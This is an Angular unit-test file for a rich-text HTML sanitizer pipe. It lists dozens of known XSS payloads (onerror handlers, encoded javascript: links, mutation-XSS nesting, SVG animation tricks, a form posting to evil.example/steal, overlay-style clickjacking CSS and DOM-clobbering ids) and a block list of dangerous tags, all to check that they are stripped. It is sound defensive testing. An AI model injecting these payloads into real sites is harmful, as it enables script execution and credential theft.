import { Component } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { SafeHtmlPipe, cleanRichText } from './safe-html.pipe';

const BLOCKED_TAGS = ['script', 'set', 'animate', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'base', 'meta', 'link'];
const URL_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'data'];
const SAFE_URL = /^(?:https?:|\/|\.|#|\?|[a-z0-9._-]+(?:[/?#]|$))/i;

/** Everything in the markup that could run code or post data, as readable findings. */
function dangers(html: string): string[] {
  const tpl = document.createElement('template');
  tpl.innerHTML = html;
  const found: string[] = [];
  for (const el of Array.from(tpl.content.querySelectorAll('*'))) {
    const tag = el.localName;
    if (BLOCKED_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '');
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (URL_ATTRS.includes(name) && value && !SAFE_URL.test(value)) {
        const dataImage = tag === 'img' && name === 'src' && /^data:image\//i.test(value);
        if (!dataImage) found.push(`${tag}[${name}=${attr.value}]`);
      }
    }
  }
  return found;
}

/** Puts markup into the live document and fires the events that inline handlers listen for. */
function mountAndPoke(html: string): void {
  const host = document.createElement('div');
  document.body.appendChild(host);
  host.appendChild(document.createRange().createContextualFragment(html));
  for (const el of Array.from(host.querySelectorAll('*'))) {
    for (const type of ['load', 'error', 'click', 'mouseover', 'focus', 'toggle', 'animationstart']) {
      el.dispatchEvent(new Event(type));
    }
  }
  host.remove();
}

/** In jsdom a handler's alert() is not the test's spy, so payloads leave a mark in the document instead. */
const armed = (payload: string) => payload.replace(/alert\(\d+\)|msgbox\(1\)/g, 'document.body.dataset.ran=1');

function ran(html: string): boolean {
  delete document.body.dataset['ran'];
  mountAndPoke(html);
  return document.body.dataset['ran'] !== undefined;
}

const XSS: readonly (readonly [payload: string, text: string])[] = [
  ['<img src=x onerror=alert(1)>', ''],
  ['<img src="x" onerror="alert(1)" onload="alert(1)">', ''],
  ['<script>alert(1)</script><p>hello</p>', 'hello'],
  ['<SCRIPT SRC=https://evil.example/x.js></SCRIPT>after', 'after'],
  ['<a href="javascript:alert(1)">tap</a>', 'tap'],
  ['<a href="JaVaScRiPt:alert(1)">tap</a>', 'tap'],
  ['<a href=" java\tscript:alert(1)">tap</a>', 'tap'],
  ['<a href="jav&#x09;ascript:alert(1)">tap</a>', 'tap'],
  ['<a href="&#106;avascript:alert(1)">tap</a>', 'tap'],
  ['<a href="vbscript:msgbox(1)">tap</a>', 'tap'],
  ['<a href="data:text/html,<script>alert(1)</script>">tap</a>', 'tap'],
  ['<img src="data:text/html,<script>alert(1)</script>">', ''],
  ['<iframe src="https://evil.example/"></iframe>framed', 'framed'],
  ['<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
  ['<frameset><frame src="javascript:alert(1)"></frameset>', ''],
  ['<object data="javascript:alert(1)"></object>', ''],
  ['<embed src="https://evil.example/x.swf">', ''],
  ['<svg onload=alert(1)>', ''],
  ['<svg><script>alert(1)</script></svg>', ''],
  ['<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">svg link</text></a></svg>', 'svg link'],
  ['<svg><animate onbegin=alert(1) attributeName=x dur=1s>', ''],
  ['<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>', ''],
  ['<form action="https://evil.example/steal"><input name="pwd" value="x"><button>提交</button></form>', '提交'],
  ['<textarea>note</textarea><select><option>一</option></select>', 'note一'],
  ['<button formaction="javascript:alert(1)">go</button>', 'go'],
  ['<div onclick="alert(1)" onmouseover="alert(1)">点我</div>', '点我'],
  ['<details open ontoggle=alert(1)>more</details>', 'more'],
  ['<body onload=alert(1)>body</body>', 'body'],
  ['<base href="javascript:alert(1)//"><a href="x">rel</a>', 'rel'],
  ['<meta http-equiv="refresh" content="0;url=javascript:alert(1)">meta', 'meta'],
  ['<video poster="javascript:alert(1)"><source onerror="alert(1)"></video>', ''],
  ['<p style="animation-name:x" onanimationstart="alert(1)">anim</p>', 'anim'],
  ['<IMG SRC=x ONERROR=alert(1)>', ''],
  ['<img/src/onerror=alert(1)>', ''],
  ['<img src="x" onerror\u000c=alert(1)>', ''],
  ['<img src=x:alert(alt) onerror=eval(src) alt=0>', ''],
  ['<a href="&#x6A;&#x61;&#x76;&#x61;script:alert(1)">tap</a>', 'tap'],
  ['<a href="javascript&colon;alert(1)">tap</a>', 'tap'],
  ['<a href="&#1;javascript:alert(1)">tap</a>', 'tap'],
  ['<a href="javascript:void(0)" onclick="alert(1)">tap</a>', 'tap'],
  ['<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>', 'tap'],
  ['<iframe src=javascript:alert(1)></iframe>', ''],
  ['<input autofocus onfocus=alert(1)>', ''],
  ['<marquee onstart=alert(1)>run</marquee>', 'run'],
  ['<audio src=x onerror=alert(1)></audio>', ''],
  ['<video><source src=x onerror=alert(1)></video>', ''],
  ['<object type="text/html" data="https://evil.example/"></object>', ''],
  ['<link rel="stylesheet" href="https://evil.example/x.css">', ''],
  ['<template><script>alert(1)</script></template>t', 't'],
  ['<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', ''],
  ['<style><img src=x onerror=alert(1)></style>', ''],
  ['<xmp><img src=x onerror=alert(1)></xmp>', ''],
  ['<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>', ''],
  ['<svg><set attributeName="href" to="javascript:alert(1)"/></svg>', ''],
  ['<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text x="20" y="20">svg</text></a></svg>', 'svg'],
  ['<svg><use href="data:image/svg+xml,&lt;svg id=x onload=alert(1)&gt;"/></svg>', ''],
  ['<math href="javascript:alert(1)">m</math>', 'm'],
  ['<isindex action="javascript:alert(1)" type=image>', ''],
  ['<form><button formaction=javascript:alert(1)>x</button></form>', 'x'],
  ['<a href="https://ok.example" onpointerdown="alert(1)" onauxclick="alert(1)">ok</a>', 'ok'],
  ['<p onbeforeinput="alert(1)" contenteditable>edit</p>', 'edit'],
];

// Harmful only as a whole document or after a second parse, so a fragment check cannot show them raw.
const CONTEXT_ONLY = new Set([
  '<frameset><frame src="javascript:alert(1)"></frameset>',
  '<body onload=alert(1)>body</body>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<template><script>alert(1)</script></template>t',
  '<style><img src=x onerror=alert(1)></style>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
]);

describe('safeHtml', () => {
  describe('known XSS payloads', () => {
    it.each(XSS)('%s is cleaned to harmless markup', (payload, text) => {
      const clean = cleanRichText(payload);
      expect(dangers(clean)).toEqual([]);
      const tpl = document.createElement('template');
      tpl.innerHTML = clean;
      expect(tpl.content.textContent).toBe(text);
    });

    it.each(XSS)('%s runs nothing once cleaned', (payload) => {
      expect(ran(cleanRichText(armed(payload)))).toBe(false);
    });

    it('the checks do catch the raw payloads', () => {
      // Otherwise the two tests above could pass on a harness that sees nothing.
      for (const raw of ['<img src=x onerror=alert(1)>', '<svg onload=alert(1)>', '<div onclick="alert(1)">x</div>', '<details open ontoggle=alert(1)>']) {
        expect(ran(armed(raw)), raw).toBe(true);
      }
      for (const [raw] of XSS.filter(([p]) => !CONTEXT_ONLY.has(p))) {
        expect(dangers(raw).length > 0, raw).toBe(true);
      }
    });
  });

  describe('styles that take the screen', () => {
    /** What is left of the cleaned element's inline style, declaration by declaration. */
    function styleOf(html: string): string[] {
      const tpl = document.createElement('template');
      tpl.innerHTML = cleanRichText(html);
      const el = tpl.content.querySelector('[data-x]')!;
      const style = (el as HTMLElement).style;
      return Array.from(style).map((name) => `${name}: ${style.getPropertyValue(name)}`);
    }
    const cover = 'top:0;left:0;width:100vw;height:100vh;z-index:99999';

    // [case, style written, what is left of it]
    it.each<[string, string, string[]]>([
      ['a link over the whole screen', `position:fixed;${cover};color:red`, ['top: 0px', 'left: 0px', 'color: red']],
      ['absolute with inset', 'position:absolute;inset:0', ['inset: 0px']],
      ['with !important', 'position:fixed !important;color:blue', ['color: blue']],
      ['sticky', 'position:sticky;top:0', ['top: 0px']],
      ['a comment inside', 'position/**/:fixed;color:red', ['color: red']],
      ['a huge stacking order alone', 'z-index:2147483647', []],
      ['vmin and vmax', 'width:100vmax;height:100vmin', []],
      ['dynamic, small and large viewport heights', 'height:100dvh;min-height:100svh;max-height:100lvh', []],
      ['viewport units inside calc', 'width:calc(100vw + 10px)', []],
      ['viewport units in a shorthand: that side only', 'margin:-100vh auto 0', ['margin-right: auto', 'margin-bottom: 0px', 'margin-left: auto']],
      ['text as wide as the screen', 'font-size:50vw', []],
      ['a number with an exponent', 'width:1e2vw', []],
      ['a blown-up transform', 'transform:scale(100);color:red', ['color: red']],
      ['the single transform properties', 'scale:100;translate:10px;rotate:1deg', []],
      ['a negative margin pulling it over the page title', 'margin-top:-200px;color:red', ['color: red']],
      ['a negative side of a margin shorthand', 'margin:-20px 0 0', ['margin-right: 0px', 'margin-bottom: 0px', 'margin-left: 0px']],
      ['a negative logical margin', 'margin-inline-start:-3em', []],
      ['a negative margin worked out', 'margin-left:calc(-1 * 50px)', []],
      ['a negative indent', 'text-indent:-9999px', []],
    ])('%s', (_case, style, left) => {
      expect(styleOf(`<a data-x href="https://evil.example/" style="${style}">赢取大奖</a>`)).toEqual(left);
    });

    it.each<[string, string]>([
      ['colour, size, weight and alignment', 'color: red; font-size: 16px; font-weight: bold; text-align: center;'],
      ['line height, spacing and decoration', 'line-height: 1.8; letter-spacing: 1px; text-decoration: underline;'],
      ['a background colour, margins and padding in text units', 'background-color: yellow; margin: 0px auto; padding: 1em 2px;'],
      ['a picture that fills the width of its text', 'width: 100%; max-width: 100%; height: auto;'],
    ])('keeps what formats the text: %s', (_case, style) => {
      expect(cleanRichText(`<p style="${style}">正文</p>`)).toBe(`<p style="${style}">正文</p>`);
    });

    it('drops a style attribute with nothing left in it', () => {
      expect(cleanRichText('<p style="position:fixed;z-index:9">正文</p>')).toBe('<p>正文</p>');
    });
  });

  describe('names of the app\'s globals', () => {
    // A browser makes an element with an id or a name a property of window or
    // document (jsdom does not, so the markup is what is checked here).
    it.each([
      ['an id', '<img id="wx" src="https://img.lumiqa.cn/a.png">'],
      ['a name', '<img name="wx" src="https://img.lumiqa.cn/a.png">'],
      ['a link with an id', '<a id="wx" href="https://a.example/">x</a>'],
      ['two elements with one id', '<a id="wx" href="https://a.example/">x</a><a id="wx" name="config">y</a>'],
      ['a document property', '<img name="cookie" src="https://img.lumiqa.cn/a.png"><img name="getElementById">'],
      ['an svg element', '<svg><a id="wx"><text>x</text></a></svg>'],
    ])('%s can stand in for no global', (_case, html) => {
      const tpl = document.createElement('template');
      tpl.innerHTML = cleanRichText(html);
      const names = Array.from(tpl.content.querySelectorAll('[id], [name]')).flatMap((el) => [el.getAttribute('id'), el.getAttribute('name')]);
      for (const name of names.filter((n) => n !== null)) expect(name).toMatch(/^user-content-/);
    });

    it('keeps the id for in-text anchors, prefixed', () => {
      expect(cleanRichText('<h2 id="part-1">一</h2>')).toBe('<h2 id="user-content-part-1">一</h2>');
    });
  });

  describe('link targets', () => {
    it.each<[string, string, string]>([
      ['a new window gets no handle on the app', '<a href="https://a.example/" target="_blank">x</a>', '<a href="https://a.example/" target="_blank" rel="noopener noreferrer">x</a>'],
      ['written in capitals, with an opener asked for', '<a href="https://a.example/" target="_BLANK" rel="opener">x</a>', '<a href="https://a.example/" target="_blank" rel="noopener noreferrer">x</a>'],
      ['the app\'s own view: no target', '<a href="https://a.example/" target="_top">x</a>', '<a href="https://a.example/">x</a>'],
      ['the parent: no target', '<a href="https://a.example/" target="_parent">x</a>', '<a href="https://a.example/">x</a>'],
      ['_self: no target', '<a href="https://a.example/" target="_self">x</a>', '<a href="https://a.example/">x</a>'],
      ['a named window: no target', '<a href="https://a.example/" target="lumiqa">x</a>', '<a href="https://a.example/">x</a>'],
      ['a link whose address was dropped', '<a href="javascript:alert(1)" target="_blank">x</a>', '<a>x</a>'],
    ])('%s', (_case, input, expected) => {
      expect(cleanRichText(input)).toBe(expected);
    });
  });

  // [case, markup, what is left]
  it.each<[string, string, string]>([
    ['an open dialog, laid over the page: its text stays in the flow', '<dialog open><p>去购买</p></dialog>', '<p>去购买</p>'],
    ['a popover', '<div popover="manual" id="p">弹出</div>', '<div id="user-content-p">弹出</div>'],
    ['a download link', '<a href="https://a.example/f.apk" download="f.apk">下载</a>', '<a href="https://a.example/f.apk">下载</a>'],
  ])('drops what leaves the text: %s', (_case, input, expected) => {
    expect(cleanRichText(input)).toBe(expected);
  });

  it('drops style blocks, which would restyle the whole app', () => {
    expect(cleanRichText('<style>ion-app{display:none}</style><p>正文</p>')).toBe('<p>正文</p>');
  });

  describe('what the servers write is kept', () => {
    it.each([
      ['a paragraph with its text', '<p>健康小贴士</p>', '<p>健康小贴士</p>'],
      ['inline styles', '<p style="color: red; font-size: 16px;">红色</p>', '<p style="color: red; font-size: 16px;">红色</p>'],
      // A picture without a text gets an empty one: a screen reader passes over it, never reads its address.
      ['pictures, without their handlers', '<img src="https://img.lumiqa.cn/a.png" onerror="alert(1)">', '<img src="https://img.lumiqa.cn/a.png" alt="">'],
      ['relative pictures, with their text', '<img src="/upload/a.jpg" alt="图">', '<img src="/upload/a.jpg" alt="图">'],
      ['data: pictures', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">'],
      ['web links', '<a href="https://www.lumiqa.cn/x?a=1&amp;b=2">链接</a>', '<a href="https://www.lumiqa.cn/x?a=1&amp;b=2">链接</a>'],
      ['tables and lists', '<table><tbody><tr><td>1</td></tr></tbody></table><ul><li>a</li></ul>', '<table><tbody><tr><td>1</td></tr></tbody></table><ul><li>a</li></ul>'],
      ['headings, emphasis, breaks and spans', '<h3>标题</h3><strong>粗</strong><em>斜</em><br><span class="x">s</span>', '<h3>标题</h3><strong>粗</strong><em>斜</em><br><span class="x">s</span>'],
      ['media with http(s) sources', '<video src="https://v.lumiqa.cn/a.mp4" controls=""></video>', '<video src="https://v.lumiqa.cn/a.mp4" controls=""></video>'],
    ])('%s', (_case, input, expected) => {
      expect(cleanRichText(input)).toBe(expected);
    });

    it.each([
      ['mailto:', '<a href="mailto:a@b.cn">m</a>'],
      ['tel:', '<a href="tel:10086">t</a>'],
      ['ftp:', '<a href="ftp://files.example/x">f</a>'],
    ])('drops %s link targets, keeping the text', (_scheme, input) => {
      const tpl = document.createElement('template');
      tpl.innerHTML = cleanRichText(input);
      const a = tpl.content.querySelector('a')!;
      expect(a.hasAttribute('href')).toBe(false);
      expect(a.textContent).toBeTruthy();
    });
  });

  it.each([
    [undefined, ''],
    [null, ''],
    ['', ''],
    [42, '42'],
  ])('gives a defined result for %j', (value, expected) => {
    expect(cleanRichText(value)).toBe(expected);
  });

  it('shows the cleaned text as markup on a screen', () => {
    @Component({ template: `<div [innerHTML]="body | safeHtml"></div>`, imports: [SafeHtmlPipe] })
    class Host {
      body = armed('<p style="color: rgb(255, 0, 0);">正文</p><img src="x" onerror="alert(1)"><script>alert(2)</script>');
    }
    const fixture = TestBed.createComponent(Host);
    fixture.detectChanges();
    const div: HTMLElement = fixture.nativeElement.querySelector('div');
    const p = div.querySelector('p')!;
    expect(p.textContent).toBe('正文');
    expect(p.style.color).toBe('rgb(255, 0, 0)');
    expect(div.querySelector('img')!.hasAttribute('onerror')).toBe(false);
    expect(div.querySelector('script')).toBeNull();
    delete document.body.dataset['ran'];
    div.querySelector('img')!.dispatchEvent(new Event('error'));
    expect(document.body.dataset['ran']).toBeUndefined();
  });
});
